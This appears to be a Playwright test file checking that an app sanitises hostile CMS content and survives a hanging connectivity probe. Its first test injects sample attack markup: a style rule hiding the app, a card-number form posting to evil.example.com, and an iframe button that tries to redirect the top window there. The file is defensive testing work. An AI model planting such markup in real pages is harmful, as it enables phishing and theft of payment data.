import { test, expect, SINGLE_URL, addStandInRule } from './fixtures';
import { answerOnce, clearAnswers, customPage, openHome, openTile } from './journeys';

const WELCOME_BLOCKS = '/orvel/api/v1/pages/8001/blocks';
const PLAYER = 'https://player.example.com/embed/harbour-tour';

test.afterEach(clearAnswers);

test.describe('hostile CMS content', () => {
  test('a text block cannot restyle the app, post a form elsewhere, or let its frame take the window', async ({ page, context }) => {
    const reply = await (await fetch(SINGLE_URL + WELCOME_BLOCKS)).json();
    reply.blocks.unshift({
      id: 90, self: '', _type: 'TextBlock', position: -1,
      details: {
        content:
          '<p>Take the harbour tour</p>' +
          '<style>ion-app { visibility: hidden !important; }</style>' +
          '<form action="https://evil.example.com/card" method="post"><input name="card" placeholder="Card number"><button>Pay</button></form>' +
          `<iframe src="${PLAYER}" width="320" height="180" allow="camera; microphone; geolocation; autoplay"></iframe>`,
      },
    });
    await answerOnce(WELCOME_BLOCKS, reply);
    await context.route('https://player.example.com/**', (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: '<button id="go" onclick="try { top.location.href = \'https://evil.example.com/\'; } catch (e) { document.title = \'blocked\'; }">Play</button>',
      }),
    );
    await context.route('https://evil.example.com/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>phished</p>' }));

    await openHome(page);
    await openTile(page, 'Welcome');
    const content = customPage(page);
    await expect(content).toContainText('Take the harbour tour');
    await expect(page.locator('ion-app')).toBeVisible();
    await expect(content.locator('form, input[name="card"], style')).toHaveCount(0);

    const frame = content.locator(`iframe[src="${PLAYER}"]`);
    await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin allow-forms allow-popups allow-presentation');
    await expect(frame).toHaveAttribute('allow', 'autoplay');
    const appAddress = page.url();
    await page.frameLocator(`iframe[src="${PLAYER}"]`).locator('#go').click();
    await expect(page.frameLocator(`iframe[src="${PLAYER}"]`).locator('#go')).toBeVisible();
    expect(page.url()).toBe(appAddress);
    await expect(content).toContainText('Take the harbour tour');
  });
});

test.describe('a network that never answers', () => {
  test('a probe that hangs (a captive portal) still starts the app from its copies', async ({ page }) => {
    // This first load runs with a working probe, so the app has copies to start from after the
    // reload.
    await openHome(page);
    // The high count keeps repeated probes hanging as well, not just the first.
    await addStandInRule(SINGLE_URL, { path: '/check_connection.php', hang: true, times: 50 });
    await page.reload();
    await expect(page.locator('splash')).toBeHidden({ timeout: 20_000 });
    await expect(page.locator('[id^="home_feature_"]').first()).toBeVisible();
  });
});
